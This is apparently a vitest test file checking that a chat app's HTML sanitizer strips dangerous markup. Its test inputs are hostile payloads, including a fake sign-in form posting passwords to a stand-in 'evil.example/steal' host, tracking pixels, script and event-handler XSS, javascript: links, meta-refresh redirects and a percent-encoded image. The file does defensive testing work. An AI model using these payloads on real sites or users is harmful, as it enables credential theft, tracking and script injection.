// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { renderRichText } from './chat-text';
import { safeInlineHtml } from './safe-html';

// Each row gives a case name, the input and the exact markup expected back. Comparing whole
// strings also catches a leftover attribute or a lost space, which a search for forbidden parts
// would miss.
describe('safeInlineHtml', () => {
  // Removing a tag usually keeps its text: the form row leaves the button's "Sign in again".
  // Script, style and svg lose their content as well, so the svg row keeps only the word after it.
  // In the last row the bare ampersand must come back as it is, not as an entity.
  it.each([
    ['a form asking for the password', '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Sign in again</button></form>', 'Sign in again'],
    ['a full-page fixed link', '<a href="https://evil.example" style="position:fixed;inset:0;z-index:9999;background:red">click</a>', 'click'],
    ['a style block', '<style>header { background: red }</style>Hello', 'Hello'],
    ['an external image', 'see <img src="https://evil.example/pixel.png" referrerpolicy="unsafe-url">', 'see '],
    ['a style attribute loading a background', '<p style="background:url(https://evil.example/x.png)">para</p>', '<p>para</p>'],
    ['a script', '<script>alert(1)</script>Hi', 'Hi'],
    ['event handlers', '<b onclick="alert(1)">bold</b><details open ontoggle="alert(1)">x</details>', '<b>bold</b>x'],
    ['a javascript: link', '<a href="javascript:alert(1)">pay</a>', 'pay'],
    ['an SVG with a handler and a link', '<svg onload="alert(1)"><a href="https://evil.example"><text>svg</text></a></svg>text', 'text'],
    ['frames, bases, links and refreshes', '<iframe src="https://evil.example"></iframe><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" content="0;url=https://evil.example">ok', 'ok'],
    ['class, data and aria attributes', '<i class="x" data-x="1" aria-label="y" id="z">it</i>', '<i>it</i>'],
    ['the kept inline tags', 'line<br>next <strong>s</strong> <em>e</em> <u>u</u> <bdi>12</bdi>', 'line<br>next <strong>s</strong> <em>e</em> <u>u</u> <bdi>12</bdi>'],
    ['plain text with line breaks', 'first line\nsecond & third', 'first line\nsecond & third'],
  ])('cleans %s', (_case, input, kept) => {
    expect(safeInlineHtml(input)).toBe(kept);
  });

  // Order matters: cleaning before decoding would see only percent escapes and let the image
  // through once decoded.
  it('cleans a chat message after decoding its escapes, so an escaped image is removed too', () => {
    expect(renderRichText('hi %3Cimg%20src%3D%22https://evil.example/x.png%22%3E%3Cb%3Ethere%3C/b%3E')).toBe('hi <b>there</b>');
  });
});
